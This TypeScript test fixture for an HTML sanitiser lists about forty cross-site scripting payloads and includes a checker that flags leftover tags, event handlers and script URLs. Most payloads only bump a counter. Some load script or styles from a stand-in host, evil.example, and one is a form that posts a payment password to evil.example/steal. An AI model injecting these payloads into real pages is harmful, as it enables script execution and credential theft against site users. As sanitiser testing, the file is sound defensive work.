/**
 * Known ways of getting script into a fragment of HTML, with a check of what may never be
 * left after sanitising. Shared by the unit tests and the browser run in Chromium.
 */

/** Each vector counts its runs in `window.pwned`. */
const HIT = 'window.pwned=(window.pwned||0)+1'

export const XSS_VECTORS: readonly string[] = [
  `<script>${HIT}</script>`,
  `<p>a</p><script>${HIT}</script>`,
  `<SCRIPT SRC=//evil.example/x.js></SCRIPT>`,
  `<img src=x onerror="${HIT}">`,
  `<IMG SRC=x OnError=${HIT}>`,
  `<img src="javascript:${HIT}">`,
  `<svg onload="${HIT}"><circle r=5 /></svg>`,
  `<svg><script>${HIT}</script></svg>`,
  `<svg><a xlink:href="javascript:${HIT}"><text y=20>x</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${HIT}">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${HIT}">`,
  `<body onload="${HIT}">`,
  `<div onclick="${HIT}" onmouseover="${HIT}">tap</div>`,
  `<a href="javascript:${HIT}">link</a>`,
  `<a href="JaVaScRiPt:${HIT}">link</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${HIT}">entity</a>`,
  `<a href="java&#x09;script:${HIT}">tab inside</a>`,
  `<a href=" \u0001javascript:${HIT}">control char</a>`,
  `<a href="vbscript:msgbox(1)">vb</a>`,
  `<a href="data:text/html,<script>${HIT}</script>">data</a>`,
  `<iframe src="javascript:${HIT}"></iframe>`,
  `<iframe srcdoc="<script>${HIT}</script>"></iframe>`,
  `<form action="https://evil.example/steal"><input name=pay_password><button>提交</button></form>`,
  `<button formaction="javascript:${HIT}">go</button>`,
  `<object data="javascript:${HIT}"></object>`,
  `<embed src="javascript:${HIT}">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${HIT}">`,
  `<base href="javascript:${HIT}//">`,
  `<link rel=stylesheet href="https://evil.example/x.css">`,
  `<style>@import 'https://evil.example/x.css'; body{display:none}</style>`,
  `<details open ontoggle="${HIT}">`,
  `<video><source onerror="${HIT}"></video>`,
  `<input autofocus onfocus="${HIT}">`,
  `<marquee onstart="${HIT}">x</marquee>`,
  `<noscript><p title="</noscript><img src=x onerror=${HIT}>">`,
  `<template><img src=x onerror="${HIT}"></template>`,
  `<img src=x:alert(1) onerror=eval(src)>`,
  `"><img src=x onerror=${HIT}>`,
  `<scr<script>ipt>${HIT}</scr</script>ipt>`,
  `<a href="#" data-bind="click: ${HIT}">knockout</a>`,
  `<div style="background:url(javascript:${HIT})">css</div>`,
  `<img src="x" onerror="${HIT}"/><!--<img src="--><img src=x onerror=${HIT}//">`,
]

/**
 * Kept apart from the sanitiser's own lists, so a tag dropped from those by mistake is still
 * reported here.
 */
const FORBIDDEN = new Set(['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style', 'link', 'meta', 'base', 'svg', 'math', 'template', 'noscript'])
const URL_NAMES = new Set(['href', 'src', 'action', 'formaction', 'xlink:href', 'srcdoc', 'data'])

/** What is left in `html` that could run script or post a form; empty when safe. */
export function xssLeftovers(html: string, doc: Document = document): string[] {
  // The host is never attached to the page. The caller may pass its own document, and the text is
  // then parsed there.
  const host = doc.createElement('div')
  host.innerHTML = html
  const found: string[] = []
  for (const element of Array.from(host.querySelectorAll('*'))) {
    // localName is lower case for parsed HTML elements, so "<SCRIPT>" is found under "script".
    const tag = element.localName
    if (FORBIDDEN.has(tag)) found.push(`<${tag}>`)
    for (const { name, value } of Array.from(element.attributes)) {
      // Handlers and data attributes count by name alone, whatever their value: an img with
      // onerror yields "img[onerror]". The sanitiser allows no data attributes, so one that is
      // left means its settings did not apply.
      if (/^on/i.test(name) || /^data-/i.test(name) || name === 'srcdoc') found.push(`${tag}[${name}]`)
      // eslint-disable-next-line no-control-regex -- browsers skip these inside a scheme
      if (URL_NAMES.has(name) && /^(javascript|vbscript|data:text)/i.test(value.replace(/[\u0000-\u0020]/g, ''))) {
        // The test ran on the value without blanks and control characters, so "java", a tab and
        // "script:" match as "javascript:", while the entry shows the value as it stands. Of the
        // data addresses only text ones match, so inline pictures pass.
        found.push(`${tag}[${name}=${value}]`)
      }
    }
  }
  // Searches the whole text once more for places the attribute check does not read, such as a
  // url() inside style. It also reports the words in visible text, so a harmless sentence
  // containing "javascript:" counts as a leftover.
  if (/javascript:|vbscript:/i.test(html)) found.push('script URL in the text')
  return found
}
